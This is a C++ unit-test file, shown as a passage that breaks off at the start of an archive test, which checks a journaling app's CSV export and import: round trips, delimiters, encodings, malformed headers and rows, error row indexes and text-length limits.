// The CSV export and import: files written by the exporter read back into
// new journals, hand-written files in the forms other programs write
// (marks, delimiters, Windows-1252, line ends), refused headers and rows,
// archives whose media are matched by digest, and texts that a spreadsheet
// would run as formulas.

#include "core/services/Export/tests/QMExportTestSupport.h"
#include "core/services/Import/tests/ImportTestSupport.h"

#include "core/entities/EntryContext/QMUserActivity.h"
#include "core/services/Export/QMCSVExporter.h"
#include "core/services/Import/QMCSVEntry.h"
#include "core/services/Import/QMCSVError.h"
#include "core/services/Import/QMCSVImporter.h"
#include "core/services/Import/QMImportJSONReader.h"
#include "core/services/Import/QMCSVText.h"
#include "core/entities/Entries/Entry/QMEntryFeatureFlags.h"
#include "core/foundation/Types/QMLoggedMediaSource.h"

#include <algorithm>
#include <cmath>
#include <limits>

using namespace qm_export_test;

namespace {

// Runs journals and entries through CSV in both directions and compares what arrives with what was
// put in. The round-trip tests save entries in one store, export them by ID, inspect the bytes and
// import the same file while an ImportStore is alive. The file tests write bytes to a path of an
// ImportStore, run a QMCSVImporter over that path, then check the returned error, the importer's
// counters and the store's journals. The record tests call QMCSVEntry directly. An ImportStore
// must be set up before its importer runs, since the results are read back through it.
const QString kHeader = QMCSVEntry::columnNames().join(u',');

// Gives a path when the folder holds exactly one CSV file, and a null string for none or for
// several. An export that split its journals wrongly therefore shows up in the caller's isEmpty
// check instead of as a test of an arbitrary file.
QString csvFileIn(const QString& folder)
{
    const QStringList files = QDir(folder).entryList({ QStringLiteral("*.csv") }, QDir::Files);
    return files.size() == 1 ? QDir(folder).filePath(files.first()) : QString();
}

// Adds nothing to ExportStoreTest but a group name. The tests that export need its context, entry
// and journal helpers, while the import tests get by with a local ImportStore and plain TEST.
class CSVRoundTrip : public ExportStoreTest { };

// Fills one entry with a value of each kind the format carries (text, flags, numbers, dates, zone,
// weather, place, activity) and leaves a second one bare. The file is checked first as bytes, then
// through the CSV reader, then through the importer, so a failure shows on which side a value was
// lost.
TEST_F(CSVRoundTrip, exported_entries_come_back_with_their_values)
{
    // Puts everything that strains CSV quoting into one text: a quote, a comma, a CR LF, a bare LF
    // and a character that takes four UTF-8 bytes and two UTF-16 units.
    const QString tricky = QString::fromUtf8("He said \"hi\", then left.\r\nNext line\nlast \xF0\x9F\x98\x80");
    QMJournal* trip = journal(QStringLiteral("Trip Log"));
    QMEntry* first = entry(trip, kPersonalFirstUUID, "2021-03-04T05:06:07.089", tricky);
    first->setStarredValue(true);
    first->setIsPinnedValue(true);
    first->setDurationValue(90);
    // The fractions used here, 12.5, -3.5, 39.5 and -105.25, have exact binary forms. Writing them
    // as decimal text and reading them back loses nothing, which lets the checks below compare
    // with plain equality.
    first->setEditingTimeValue(12.5);
    first->setTimeZone(QTimeZone("America/Denver"));
    QMWeather* weather = QMWeather::insertInManagedObjectContext(&context());
    weather->setConditionsDescription(QStringLiteral("Clear, cold"));
    weather->setTemperatureCelsiusValue(-3.5f);
    weather->setSunriseDate(utc("2021-03-04T06:30:00.250"));
    first->setWeather(weather);
    QMLocation* place = QMLocation::insertInManagedObjectContext(&context());
    place->setPlaceName(QStringLiteral("Trailhead"));
    place->setLatitudeValue(39.5);
    place->setLongitudeValue(-105.25);
    place->setFloorLevelValue(-2);
    place->setRegion(CLCircularRegion(39.5, -105.25, 75, QStringLiteral("R")));
    first->setLocation(place, true, true);
    QMUserActivity* activity = QMUserActivity::insertInManagedObjectContext(&context());
    activity->setActivityName(QStringLiteral("Hiking"));
    activity->setStepCountValue(12345);
    first->setUserActivity(activity);
    entry(trip, kPersonalSecondUUID, "2021-03-05T10:00:00", QString());
    // The exporter is handed entry IDs and not the objects, so the entries have to be in the store
    // before it is made.
    QMTestStore::save(context());

    auto exporter = std::make_shared<QMCSVExporter>(allEntryIDs());
    exporter->setFilePerJournal(true);
    const ExportRun run = exportFolder(exporter);
    ASSERT_TRUE(run.finished);
    ASSERT_TRUE(run.success);
    const QString csv = csvFileIn(run.folder.toLocalFile());
    ASSERT_FALSE(csv.isEmpty()) << filesBelow(run.folder.toLocalFile()).join(' ').toStdString();
    const QByteArray written = readFile(csv);
    EXPECT_TRUE(written.startsWith((kHeader + u'\n').toUtf8()));
    EXPECT_FALSE(written.startsWith("\xEF\xBB\xBF"));
    // The last row is ended by a line feed as well. For the bare entry's tail below, the sum is 47
    // columns less the 11 up to and including authorName at index 10: the 36 left are empty, and a
    // comma stands before each of them.
    EXPECT_TRUE(written.endsWith('\n'));
    // The text field is quoted, its quotes doubled.
    EXPECT_TRUE(written.contains(",\"He said \"\"hi\"\", then left.")) << written.left(2000).toStdString();
    // The second entry: no weather, place, activity or media, so its tail is empty fields.
    EXPECT_TRUE(written.endsWith(QByteArray(36, ',') + '\n'));

    // An unknown pressure of a weather record is written as 0.
    const QString writtenText = QString::fromUtf8(written);
    QMCSVReader reader(writtenText, u',');
    // The first row read is the header, which has to be consumed before the row of the first entry
    // can be fetched.
    ASSERT_TRUE(reader.nextRow().ok());
    // The two stars unwrap two layers: the result, which could hold an error, and the row inside
    // it, which could be absent at the end of the file.
    const QStringList firstRow = **reader.nextRow();
    ASSERT_EQ(firstRow.size(), QMCSVEntry::columnCount);
    EXPECT_EQ(firstRow[QMCSVEntry::pressureMB], QStringLiteral("0.0"));
    EXPECT_EQ(firstRow[QMCSVEntry::temperatureCelsius], QStringLiteral("-3.5"));
    // The entry's own zone does not shift the date column. Denver was seven hours behind UTC on
    // that day, so a local time would have read 22:06:07 on 3 March; the zone travels in a column
    // of its own.
    EXPECT_EQ(firstRow[QMCSVEntry::date], QStringLiteral("2021-03-04T05:06:07.089Z"));
    EXPECT_EQ(firstRow[QMCSVEntry::starred], QStringLiteral("true"));
    EXPECT_EQ(firstRow[QMCSVEntry::foursquareID], QString());
    // The expected text is taken from a record built from the entry and not from the literal
    // above, so this compares the file with what the record gives, whatever the entry model did
    // with the line breaks.
    EXPECT_EQ(firstRow[QMCSVEntry::text], QMCSVEntry(first).textValue(QMCSVEntry::text).value_or(QString()));
    EXPECT_TRUE(firstRow[QMCSVEntry::text].contains(QStringLiteral("Next line")));

    importtest::ImportStore store(QStringLiteral("csv-round-trip"));
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(csv));
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_FALSE(error.has_value()) << error->description().toStdString();
    EXPECT_EQ(importer->journalNamesCompleted(), QStringList { "Trip Log" });
    EXPECT_EQ(importer->totalEntryCount(), 2);
    ASSERT_TRUE(importer->entries().has_value());
    EXPECT_EQ(importer->entries()->size(), 2);

    // The list comes oldest first, so the entry of 4 March is at 0 and the bare one of 5 March at
    // 1.
    const QList<QMEntry*> back = store.entriesOf(QStringLiteral("Trip Log"));
    ASSERT_EQ(back.size(), 2);
    QMEntry* hike = back[0];
    // An imported entry is a new one: it does not take over the UUID of the entry it was exported
    // from.
    EXPECT_NE(hike->uuid(), kPersonalFirstUUID);
    EXPECT_EQ(hike->creationDate(), utc("2021-03-04T05:06:07.089"));
    EXPECT_TRUE(hike->markdownText().contains(QStringLiteral("Next line"))) << hike->markdownText().toStdString();
    EXPECT_TRUE(hike->markdownText().contains(QString::fromUtf8("\xF0\x9F\x98\x80")));
    EXPECT_TRUE(hike->starredValue());
    EXPECT_TRUE(hike->isPinnedValue());
    EXPECT_EQ(hike->durationValue(), 90);
    EXPECT_EQ(hike->editingTimeValue(), 12.5);
    EXPECT_EQ(hike->timeZone().id(), QByteArray("America/Denver"));
    ASSERT_NE(hike->weather(), nullptr);
    EXPECT_EQ(hike->weather()->conditionsDescription(), QStringLiteral("Clear, cold"));
    EXPECT_EQ(hike->weather()->temperatureCelsiusValue(), -3.5f);
    // This value does not survive the trip unchanged. The pressure was never set, the exporter
    // wrote 0.0 for it, and the import takes that as a known pressure of zero.
    EXPECT_EQ(hike->weather()->pressureMB(), std::optional<float>(0.0f));
    EXPECT_EQ(hike->weather()->sunriseDate(), utc("2021-03-04T06:30:00.250"));
    ASSERT_NE(hike->location(), nullptr);
    EXPECT_EQ(hike->location()->placeName(), QStringLiteral("Trailhead"));
    EXPECT_EQ(hike->location()->latitudeValue(), 39.5);
    EXPECT_EQ(hike->location()->floorLevelValue(), -2);
    EXPECT_EQ(hike->location()->region().radius(), 75);
    ASSERT_NE(hike->userActivity(), nullptr);
    EXPECT_EQ(hike->userActivity()->activityName(), QStringLiteral("Hiking"));
    EXPECT_EQ(hike->userActivity()->stepCountValue(), 12345);

    // Columns that are all empty must not produce hollow weather, place or activity records, so
    // each pointer has to be null and not merely point at an object without values.
    QMEntry* plain = back[1];
    EXPECT_EQ(plain->weather(), nullptr);
    EXPECT_EQ(plain->location(), nullptr);
    EXPECT_EQ(plain->userActivity(), nullptr);
    EXPECT_FALSE(plain->starredValue());
}

// NaN and infinity have no CSV form here. Encoding must blank just those two fields and name them
// to the caller, and must not drop the row or shift the fields that follow.
TEST(CSVRecord, a_value_that_cannot_be_written_leaves_its_field_empty_and_the_rest_of_the_row)
{
    QMCSVEntry record;
    record.setValue(QMCSVEntry::date, QDateTime(QDate(2021, 3, 4), QTime(5, 6, 7, 89), QTimeZone::utc()));
    record.setValue(QMCSVEntry::text, QStringLiteral("kept"));
    record.setValue(QMCSVEntry::pressureMB, std::nanf(""));
    record.setValue(QMCSVEntry::moonPhase, std::numeric_limits<double>::infinity());
    record.setValue(QMCSVEntry::temperatureCelsius, 21.5f);
    QStringList unwritable;
    const QStringList fields = record.encodedFields(&unwritable);
    // The row is always full width: five values were set, yet 47 fields come out, which is what
    // allows them to be indexed by column constant.
    ASSERT_EQ(fields.size(), 47);
    // pressureMB was set before moonPhase but is listed after it, so the list does not follow the
    // order in which values were set.
    EXPECT_EQ(unwritable, (QStringList { "moonPhase", "pressureMB" }));
    EXPECT_EQ(fields[QMCSVEntry::pressureMB], QString());
    EXPECT_EQ(fields[QMCSVEntry::moonPhase], QString());
    EXPECT_EQ(fields[QMCSVEntry::temperatureCelsius], QStringLiteral("21.5"));
    EXPECT_EQ(fields[QMCSVEntry::date], QStringLiteral("2021-03-04T05:06:07.089Z"));
    EXPECT_EQ(fields[QMCSVEntry::text], QStringLiteral("kept"));
}

// Guards the layout other code relies on: the column constants index straight into the name list,
// so a name added or moved in the middle would shift everything after it. The names at both ends
// and at 10 and 30 pin the order down.
TEST(CSVRecord, the_header_is_the_47_names_in_order_and_decoding_matches_names_exactly)
{
    const QStringList& names = QMCSVEntry::columnNames();
    ASSERT_EQ(names.size(), 47);
    EXPECT_EQ(names.first(), QStringLiteral("date"));
    EXPECT_EQ(names[10], QStringLiteral("authorName"));
    EXPECT_EQ(names[30], QStringLiteral("foursquareID"));
    EXPECT_EQ(names.last(), QStringLiteral("mediaMD5s"));
    // The header holds both Starred and starred. Exact matching takes index 3 for the column and
    // passes over index 0 as an unknown name, so the pair is not a duplicate either. A column the
    // header lacks, such as uuid, gets -1.
    const QMResult<QMCSVEntry::ColumnPositions> positions
        = QMCSVEntry::positionsOfHeader({ "Starred", "text", "date", "starred" });
    ASSERT_TRUE(positions.ok());
    EXPECT_EQ((*positions)[QMCSVEntry::starred], 3);
    EXPECT_EQ((*positions)[QMCSVEntry::date], 2);
    EXPECT_EQ((*positions)[QMCSVEntry::uuid], -1);
    // The two starred fields disagree on purpose: YES stands under the unknown name at 0 and no
    // under the real one at 3. A match that ignored case could return true here.
    const QMResult<QMCSVEntry> record
        = QMCSVEntry::decode({ "YES", "t", "2021-03-04T05:06:07.089Z", "no" }, *positions, 0);
    ASSERT_TRUE(record.ok());
    EXPECT_EQ(record->boolValue(QMCSVEntry::starred), false);
    EXPECT_EQ(record->textValue(QMCSVEntry::text), QStringLiteral("t"));
    // 40000 is a well-formed whole number, so the refusal is about the column's range and not
    // about the form of the text. It is reported with the same typeMismatch code that a word in a
    // boolean column gets.
    const QMResult<QMCSVEntry> outOfRange = QMCSVEntry::decode(
        { "40000" },
        [] {
            QMCSVEntry::ColumnPositions p;
            // Positions must start at -1, which means absent. Left at another value, the other
            // columns would claim to be somewhere in a row that has a single field.
            p.fill(-1);
            p[QMCSVEntry::floorLevel] = 0;
            return p;
        }(),
        4);
    ASSERT_FALSE(outOfRange.ok());
    EXPECT_EQ(outOfRange.error().code(), int(QMCSVFormatError::typeMismatch));
    EXPECT_EQ(outOfRange.error().userInfo().value(QMCSVErrorColumnKey).toString(), QStringLiteral("floorLevel"));
}

// ---- Hand-written files ----

struct FileCase {
    // Used as the trace text, since all the cases share the same assertion lines and a failure
    // could not otherwise be told apart.
    const char* label;
    QString fileName;
    // Raw bytes and not a QString, because the encoding and the byte-order mark are part of what
    // is tested.
    QByteArray content;
    // Success: the journal and its entries' first text lines, oldest first.
    QString journal = {};
    QStringList texts = {};
    // Failure: the error's domain, code and column.
    QString domain = {};
    int code = -1;
    // Null means that the column is not checked, as in the cases for an empty date and a wrong
    // field count. Whether a case expects failure at all is decided by the domain: empty means
    // success.
    QString column = {};
};

// Joins a header and rows, ending each line with the given line end, the last one included.
// Nothing is quoted or escaped, so a row that needs quotes must bring them along, and the strings
// must not contain a zero byte, as they are read as C strings.
QByteArray csvRowsOf(const char* header, std::initializer_list<const char*> rows, const char* end = "\n")
{
    QByteArray text = QByteArray(header) + end;
    for (const char* row : rows)
        text += QByteArray(row) + end;
    return text;
}

// Reduces an entry to something a table can hold. The trim also removes a carriage return left
// before the line feed, so a body of first, CR LF, second gives just first; an entry without text
// gives an empty string.
QString firstTextLine(QMEntry* entry)
{
    return entry->plainText().section(u'\n', 0, 0).trimmed();
}

// Runs one importer per file form. A good file must give one journal named after the file, with
// the percent escapes decoded and the extension gone in either case; a bad one must give the
// expected error and no journal at all.
TEST(CSVImportFiles, each_file_form_imports_or_fails_as_it_should)
{
    // Takes the full header and spoils a single name. The commas around it in the search keep the
    // replacement to the whole column name. No data row follows, so the error has to come from the
    // header alone.
    QString wrongCaseHeader = kHeader;
    wrongCaseHeader.replace(QStringLiteral(",text,"), QStringLiteral(",Text,"));
    // Several inputs turn on a detail. In the semicolon and tab files the other delimiters must
    // stay inside the text. The bytes E9 and 80 in Latin.csv are not valid UTF-8 and must be read
    // as Windows-1252, giving an accented e and a euro sign. In Seconds.csv two good rows precede
    // the bad one, so rows already read must be discarded too.
    const FileCase cases[] = {
        { "comma", "Comma.csv", csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,\"one, two\"" }), "Comma",
            { "one, two" } },
        { "byte-order mark", "Marked.csv",
            "\xEF\xBB\xBF" + csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,caf\xC3\xA9" }), "Marked",
            { QString::fromUtf8("caf\xC3\xA9") } },
        { "UTF-16 with its mark", "Wide.csv",
            [] {
                const QString text = QStringLiteral("date,text\n2021-03-04T05:06:07.089Z,gr\u00FC\u00DF\n");
                QByteArray bytes("\xFF\xFE", 2);
                // utf16() yields units in the machine's own byte order, while FF FE announces
                // little-endian, so this input is right on a little-endian machine. The length is
                // doubled because each unit takes two bytes.
                bytes.append(reinterpret_cast<const char*>(text.utf16()), text.size() * 2);
                return bytes;
            }(),
            "Wide", { QString::fromUtf8("gr\xC3\xBC\xC3\x9F") } },
        { "semicolons", "Semi.csv", csvRowsOf("date;text", { "2021-03-04T05:06:07.089Z;a,b" }), "Semi", { "a,b" } },
        { "tabs", "Tabbed.csv", csvRowsOf("date\ttext", { "2021-03-04T05:06:07.089Z\ta;b" }), "Tabbed", { "a;b" } },
        { "CR LF and a quoted line break", "Windows.csv",
            csvRowsOf(
                "text,date", { "\"first\r\nsecond\",2021-03-04T05:06:07.089Z", "x,2021-03-05T05:06:07.089Z" }, "\r\n"),
            "Windows", { "first", "x" } },
        { "percent escapes", "Trip%20Log.csv", csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,t" }), "Trip Log",
            { "t" } },
        { "capital extension", "Upper.CSV", csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,u" }), "Upper",
            { "u" } },
        { "empty and extra columns", "Extra.csv",
            csvRowsOf(
                "extra,date,text,starred", { "x,2021-03-04T05:06:07.089Z,,", "y,2021-03-05T05:06:07.089Z,e,YES" }),
            "Extra", { "", "e" } },
        { "windows-1252", "Latin.csv", csvRowsOf("date,text", { "2021-03-04T05:06:07.089Z,caf\xE9 \x80" }), "Latin",
            { QString::fromUtf8("caf\xC3\xA9 \xE2\x82\xAC") } },
        { "date in the wrong case", "WrongDate.csv", csvRowsOf("Date,Text", { "2021-03-04T05:06:07.089Z,t" }), {}, {},
            QMCSVErrorDomain, int(QMCSVError::missingHeader), "date" },
        { "47 columns with text in the wrong case", "WrongText.csv", wrongCaseHeader.toUtf8() + "\n", {}, {},
            QMCSVErrorDomain, int(QMCSVError::missingHeader), "text" },
        { "no text column", "Body.csv", csvRowsOf("date,body", { "2021-03-04T05:06:07.089Z,t" }), {}, {},
            QMCSVErrorDomain, int(QMCSVError::missingHeader), "text" },
        { "date without milliseconds", "Seconds.csv",
            csvRowsOf(
                "date,text", { "2021-03-04T05:06:07.089Z,a", "2021-03-04T05:06:07.089Z,b", "2021-03-04T05:06:07Z,c" }),
            {}, {}, QMCSVErrorDomain, int(QMCSVError::dataFormatError), "date" },
        { "empty date", "NoDate.csv", csvRowsOf("date,text", { ",t" }), {}, {}, QMCSVErrorDomain,
            int(QMCSVError::entryMissingDate), {} },
        { "boolean that is neither", "Maybe.csv",
            csvRowsOf("date,text,starred", { "2021-03-04T05:06:07.089Z,t,maybe" }), {}, {}, QMCSVFormatErrorDomain,
            int(QMCSVFormatError::typeMismatch), "starred" },
        { "row with a missing field", "Short.csv", csvRowsOf("date,text,starred", { "2021-03-04T05:06:07.089Z,t" }), {},
            {}, QMCSVFormatErrorDomain, int(QMCSVFormatError::wrongFieldCount), {} },
        { "column twice", "Twice.csv", csvRowsOf("date,text,text", { "2021-03-04T05:06:07.089Z,a,b" }), {}, {},
            QMCSVFormatErrorDomain, int(QMCSVFormatError::duplicateColumn), "text" },
    };
    for (const FileCase& c : cases) {
        SCOPED_TRACE(c.label);
        // A new store for each case. The checks that no journal exists would mean nothing if an
        // earlier case had left its own behind.
        importtest::ImportStore store(QStringLiteral("csv-file"));
        const QString path = store.path(c.fileName);
        importtest::writeImportFile(path, c.content);
        auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(path));
        const std::optional<QMError> error = importtest::runImport(importer);
        if (c.domain.isEmpty()) {
            // A failed ASSERT leaves the whole test function, so the remaining cases do not run.
            // That is needed before reading on, as the later checks assume a finished import.
            ASSERT_FALSE(error.has_value()) << error->description().toStdString();
            EXPECT_EQ(importer->journalNamesCompleted(), QStringList { c.journal });
            QStringList texts;
            for (QMEntry* entry : store.entriesOf(c.journal))
                texts.append(firstTextLine(entry));
            EXPECT_EQ(texts, c.texts);
            continue;
        }
        ASSERT_TRUE(error.has_value());
        EXPECT_EQ(error->domain(), c.domain) << error->description().toStdString();
        EXPECT_EQ(error->code(), c.code) << error->description().toStdString();
        if (!c.column.isNull()) {
            EXPECT_EQ(error->userInfo().value(QMCSVErrorColumnKey).toString(), c.column);
        }
        EXPECT_TRUE(importer->journalNamesCompleted().isEmpty());
        // Nothing of a failed file reaches the store.
        EXPECT_TRUE(store.journalNames().isEmpty()) << store.journalNames().join(',').toStdString();
    }
}

// Two good rows come before the bad one, to show that the error names the row that failed and not
// merely the file. An empty modifiedDate is accepted; a date without a time is not.
TEST(CSVImportFiles, the_failing_row_index_is_reported_with_a_bad_date)
{
    importtest::ImportStore store(QStringLiteral("csv-index"));
    const QString path = store.path(QStringLiteral("Index.csv"));
    importtest::writeImportFile(path,
        csvRowsOf("date,text,modifiedDate",
            { "2021-03-04T05:06:07.089Z,a,", "2021-03-04T05:06:07.089Z,b,", "2021-03-04T05:06:07.089Z,c,2021-03-04" }));
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(path));
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_TRUE(error.has_value());
    EXPECT_EQ(QMCSVErrorCase(*error), QMCSVError::dataFormatError);
    // Rows count from 0 and the header is left out, so the third data row is 2.
    EXPECT_EQ(error->userInfo().value(QMCSVErrorEntryIndexKey).toLongLong(), 2);
    EXPECT_EQ(error->userInfo().value(QMCSVErrorColumnKey).toString(), QStringLiteral("modifiedDate"));
    // A failed run offers no entry list at all, which differs from an empty one: the two rows that
    // decoded well are not handed out as a partial result.
    EXPECT_FALSE(importer->entries().has_value());
}

// Rows are read and decoded a run of rows at a time: a file longer than a
// run keeps its row numbers, and the first failing row in file order is
// the one reported, whichever way it fails.
TEST(CSVImportFiles, a_long_file_reports_its_first_failing_row_and_keeps_every_body)
{
    struct LongCase {
        const char* label;
        int rows;
        int failingRow; // -1: none
        // Without a line end, which the loop adds. It is null when failingRow is -1, and the loop
        // never reads it then, since no row index equals -1.
        const char* failingLine;
        QString domain;
        int code;
    };
    // The third case is short because it is about order within a run: row 1 fails in decoding and
    // row 2 in field count, and the earlier row must win although a different step finds it.
    const LongCase cases[] = {
        { "all good", 2100, -1, nullptr, {}, 0 },
        { "a bad date in the second run", 2100, 2095, "2021-03-04,late,", QMCSVErrorDomain,
            int(QMCSVError::dataFormatError) },
        { "a short row in the second run", 2100, 2099, "2021-03-04T05:06:07.089Z,short", QMCSVFormatErrorDomain,
            int(QMCSVFormatError::wrongFieldCount) },
        { "a bad flag just before a short row", 3, 1, "2021-03-04T05:06:07.089Z,flag,maybe", QMCSVFormatErrorDomain,
            int(QMCSVFormatError::typeMismatch) },
    };
    // Even rows get a marked-up body and odd rows plain prose with a comma, so both ways of
    // storing a text are met. The row number in the body keeps all bodies distinct, which the set
    // comparison below depends on.
    const auto bodyOfRow = [](int row) {
        return row % 2 ? "Day " + QByteArray::number(row) + ", calm." : "**Day** " + QByteArray::number(row);
    };
    for (const LongCase& c : cases) {
        SCOPED_TRACE(c.label);
        QByteArray content("date,text,starred\n");
        for (int row = 0; row < c.rows; ++row) {
            if (row == c.failingRow) {
                content += QByteArray(c.failingLine) + '\n';
            } else if (c.failingRow >= 0 && row == c.failingRow + 1) {
                // Plants a second fault right behind the first, so a reader that reports a later
                // failure is caught. With the failing row at 2099 there is no next row and this
                // branch is not reached.
                content += "2021-03-04T05:06:07.089Z,one field short\n";
            } else {
                // Prose and marked bodies in turn (a comma quoted), with
                // blank lines between some rows.
                content += "2021-03-04T05:06:07.089Z,\"" + bodyOfRow(row) + "\",\n";
                // Blank lines follow rows 0, 500, 1000, 1500 and 2000. The failure at 2095 must
                // still be reported as 2095, so blank lines are skipped without being counted as
                // rows.
                if (row % 500 == 0)
                    content += '\n';
            }
        }
        importtest::ImportStore store(QStringLiteral("csv-long"));
        const QString path = store.path(QStringLiteral("Long.csv"));
        importtest::writeImportFile(path, content);
        auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(path));
        const std::optional<QMError> error = importtest::runImport(importer);
        if (c.failingRow < 0) {
            ASSERT_FALSE(error.has_value()) << error->description().toStdString();
            const QList<QMEntry*> entries = store.entriesOf(QStringLiteral("Long"));
            ASSERT_EQ(entries.size(), c.rows);
            // Both kinds of body are stored as appending the row's text stores it.
            QSet<QString> storedJSON, storedMarkdown, expectedJSON, expectedMarkdown;
            // All rows carry the same date, so the order in which the entries come back says
            // nothing about their row. Sets are compared for that reason, and not lists.
            for (QMEntry* entry : entries) {
                storedJSON.insert(entry->richTextJSON());
                storedMarkdown.insert(entry->markdownText());
            }
            platform::ManagedObjectContext* context = entries.first()->managedObjectContext();
            for (int row = 0; row < c.rows; ++row) {
                // A scratch entry shows what appendText would store for the same body. It is
                // deleted as soon as it has been read and nothing is saved, so the store keeps
                // just the imported entries.
                QMEntry* appended = QMEntry::insertInManagedObjectContext(context);
                appended->appendText(QString::fromUtf8(bodyOfRow(row)));
                expectedJSON.insert(appended->richTextJSON());
                expectedMarkdown.insert(appended->markdownText());
                context->deleteObject(appended);
            }
            // Equal sets alone would not show that two entries had ended up with the same body.
            // The count does: 2100 distinct values from 2100 entries.
            EXPECT_EQ(storedJSON.size(), c.rows);
            EXPECT_EQ(storedJSON, expectedJSON);
            EXPECT_EQ(storedMarkdown, expectedMarkdown);
            continue;
        }
        ASSERT_TRUE(error.has_value());
        EXPECT_EQ(error->domain(), c.domain) << error->description().toStdString();
        EXPECT_EQ(error->code(), c.code) << error->description().toStdString();
        // The index is that of the row in the whole file and not within its run.
        EXPECT_EQ(error->userInfo().value(QMCSVErrorEntryIndexKey).toLongLong(), c.failingRow);
        EXPECT_TRUE(store.journalNames().isEmpty()) << store.journalNames().join(',').toStdString();
    }
}

TEST(CSVImportFiles, a_text_longer_than_the_importer_keeps_is_cut_at_its_bound_and_its_entry_named)
{
    // Far below the JSON import's bound, which the importer keeps unless
    // told otherwise, so that the cases stay quick.
    EXPECT_EQ(std::make_shared<QMCSVImporter>(QUrl())->longestKeptText(), QMImportJSONReader::maximumStringUnits);
    // Counted in UTF-16 units, the measure of QString::size, and not in characters or bytes.
    const qsizetype limit = 5000;
    // A surrogate pair that the limit would split moves out whole.
    const QString pair = QString::fromUtf8("\xF0\x9F\x8C\x8A");
    struct CutCase {
        const char* label;
        QString text;
        QString kept;
    };
    // The words with their trailing space take 13 units, so 13 + 4987 makes exactly 5000, the
    // longest text that must pass uncut and unnamed.
    const QString atLimit = QStringLiteral("At the limit ") + QString(limit - 13, u'a');
    const QString over = QStringLiteral("Over it ") + QString(2 * limit, u'b');
    // The words take 11 units and the letters 4988, so the pair occupies indexes 4999 and 5000. A
    // cut at 5000 would keep half of it; the expected text stops at 4999 units instead.
    const QString split = QStringLiteral("Split pair ") + QString(limit - 12, u'c') + pair + QStringLiteral("tail");
    const CutCase cases[] = {
        { "exactly the limit", atLimit, atLimit },
        { "twice the limit", over, over.left(limit) },
        { "a pair across the limit", split, split.left(limit - 1) },
        { "short", QStringLiteral("Short day"), QStringLiteral("Short day") },
    };
    QByteArray content("date,text\n");
    for (const CutCase& c : cases)
        content += "2021-03-04T05:06:07.089Z,\"" + c.text.toUtf8() + "\"\n";
    importtest::ImportStore store(QStringLiteral("csv-cut"));
    const QString path = store.path(QStringLiteral("Cut.csv"));
    importtest::writeImportFile(path, content);
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(path));
    // Has to be set before the run, as the bound applies while the rows are turned into entries.
    importer->setLongestKeptText(limit);
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_FALSE(error.has_value()) << error->description().toStdString();

    const QList<QMEntry*> entries = store.entriesOf(QStringLiteral("Cut"));
    ASSERT_EQ(entries.size(), qsizetype(std::size(cases)));
    QStringList cutTitles;
    for (const CutCase& c : cases) {
        SCOPED_TRACE(c.label);
        // The dates are all equal, so an entry is found by its text. The first eight units differ
        // among the four cases and lie well before any cut.
        const auto found = std::find_if(entries.begin(), entries.end(),
            [&](QMEntry* entry) { return entry->plainText().startsWith(c.text.left(8)); });
        ASSERT_NE(found, entries.end());
        EXPECT_EQ((*found)->plainText().size(), c.kept.size());
        EXPECT_EQ((*found)->plainText(), c.kept);
        if (c.kept != c.text)
            cutTitles.append((*found)->title());
    }
    EXPECT_EQ(importer->cutEntryCount(), 2);
    QStringList named = importer->cutEntryTitles();
    // The order in which the importer names cut entries is not part of what is promised here, so
    // both lists are sorted before they are compared.
    named.sort();
    cutTitles.sort();
    EXPECT_EQ(named, cutTitles);
}

// Three rows, each with some columns of a group missing, show which columns are enough to make a
// location, a region or an activity, and what happens to the values that are left over.
TEST(CSVImportFiles, record_rules_for_location_region_and_activity_columns)
{
    importtest::ImportStore store(QStringLiteral("csv-record"));
    const QString path = store.path(QStringLiteral("Rules.csv"));
    importtest::writeImportFile(path,
        csvRowsOf("date,text,latitude,longitude,placeName,regionCenterLatitude,regionCenterLongitude,regionRadius,"
                  "ignoreStepCount,stepCount,timeZoneIdentifier,foursquareID",
            { "2021-03-01T00:00:00.000Z,lat only,10.5,,Somewhere,1,2,3,true,,,4sq",
                "2021-03-02T00:00:00.000Z,full,10.5,20.25,Here,10.5,20.25,100,,,Not/AZone,",
                "2021-03-03T00:00:00.000Z,steps,,,,,,,false,7,Europe/Oslo," }));
    auto importer = std::make_shared<QMCSVImporter>(QUrl::fromLocalFile(path));
    const std::optional<QMError> error = importtest::runImport(importer);
    ASSERT_FALSE(error.has_value()) << error->description().toStdString();
    const QList<QMEntry*> entries = store.entriesOf(QStringLiteral("Rules"));
    ASSERT_EQ(entries.size(), 3);
    // A location needs both coordinates. With a latitude alone, the place name, the region columns
    // and the foursquareID of that row are dropped without an error.
    EXPECT_EQ(entries[0]->location(), nullptr);
    // ignoreStepCount alone makes no activity.
    EXPECT_EQ(entries[0]->userActivity(), nullptr);
    ASSERT_NE(entries[1]->location(), nullptr);
    EXPECT_EQ(entries[1]->location()->placeName(), QStringLiteral("Here"));
    EXPECT_EQ(entries[1]->location()->region().radius(), 100);
    // The file has no column for a region's identifier, yet the imported region must have one.
    EXPECT_FALSE(entries[1]->location()->region().identifier().isEmpty());
    // An unknown zone leaves the entry without one of its own, which the
    // entry model fills with the device's zone.
    EXPECT_EQ(entries[1]->timeZone().id(), QTimeZone::systemTimeZoneId());
    ASSERT_NE(entries[2]->userActivity(), nullptr);
    EXPECT_EQ(entries[2]->userActivity()->stepCountValue(), 7);
    // An explicit false is kept once a step count has made the activity, although the same column
    // cannot make one by itself.
    EXPECT_FALSE(entries[2]->userActivity()->ignoreStepCountValue());
    EXPECT_EQ(entries[2]->timeZone().id(), QByteArray("Europe/Oslo"));
}

// The first row lists three digests: one with its file, one with no file, and one whose file holds
// other bytes. Just the first may lead to an attachment, and the other two must fail neither the
// row nor the import.
TEST(CSVImportFiles, an_archive_attaches_media_matched_by_digest_and_passes_over_missing_or_forged_files)
{
    importtest::ImportStore store(QStringLiteral("csv-zip"));
